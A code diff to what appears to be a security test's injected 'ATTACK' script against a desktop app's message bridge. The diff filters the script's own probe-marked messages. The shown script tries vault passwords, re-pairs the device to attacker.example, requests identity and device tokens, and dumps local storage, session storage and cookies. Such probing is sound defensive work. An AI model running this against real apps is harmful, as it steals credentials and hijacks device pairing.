@@ -21,11 +21,15 @@ const ATTACK = `
 const [vaultPath, passwords, done] = arguments;
 ${CALL_HOST_JS}
 const overheard = [];
-window.addEventListener('message', (event) => { try { overheard.push(JSON.stringify(event.data)); } catch { overheard.push(String(event.data)); } });
+// Everything posted to the window but the attack's own calls (marked "probe").
+window.addEventListener('message', (event) => {
+  if (event.data && event.data.probe === true) return;
+  try { overheard.push(JSON.stringify(event.data)); } catch { overheard.push(String(event.data)); }
+});
 const withDeadline = (promise, ms = 8000) => Promise.race([promise, new Promise((resolve) => setTimeout(() => resolve({ noReply: true }), ms))]);
 (async () => {
   const attempts = {};
-  const attempt = async (name, cmd, args) => { attempts[name] = await withDeadline(callHost(cmd, args)); };
+  const attempt = async (name, cmd, args) => { attempts[name] = await withDeadline(callHost(cmd, args, { probe: true })); };
   // The desktop bridge, as the shell's own library calls it.
   for (const [i, password] of passwords.entries()) {
     await attempt('vault by name, password ' + i, 'vault.initialize', { path: 'tavrion-pairing.vault', password });
@@ -40,8 +44,8 @@ const withDeadline = (promise, ms = 8000) => Promise.race([promise, new Promise(
   await attempt('remove: auth-expired', 'pairing.remove', { reason: 'auth-expired' });
   await attempt('pair elsewhere', 'pairing.pair', { endpoint: 'https://attacker.example/device/v1/pair', payload: { pairCode: '000-000' } });
   // Raw bridge messages without a port of their own, and with another id scheme.
-  window.postMessage({ type: 'brenko:invoke', id: 1, cmd: 'pairing.identity', args: {} }, '*');
-  window.postMessage({ type: 'brenko:invoke', id: 'x', cmd: 'pairing.device_token', argsJson: '{}' }, '*');
+  window.postMessage({ type: 'brenko:invoke', id: 1, cmd: 'pairing.identity', args: {}, probe: true }, '*');
+  window.postMessage({ type: 'brenko:invoke', id: 'x', cmd: 'pairing.device_token', argsJson: '{}', probe: true }, '*');
   // The page's storage and its own memory of the shell's modules.
   const storage = [JSON.stringify({ ...localStorage }), JSON.stringify({ ...sessionStorage }), document.cookie];
   const seen = new WeakSet();
